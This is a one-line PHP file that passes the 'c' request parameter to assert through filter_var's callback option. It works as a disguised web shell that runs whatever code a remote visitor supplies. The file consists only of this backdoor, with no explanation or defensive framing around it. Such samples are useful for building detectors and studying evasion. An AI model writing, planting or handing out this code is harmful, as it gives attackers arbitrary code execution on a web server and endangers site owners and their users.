<?php filter_var($_REQUEST['c'], FILTER_CALLBACK, array('options' => 'assert')); ?>
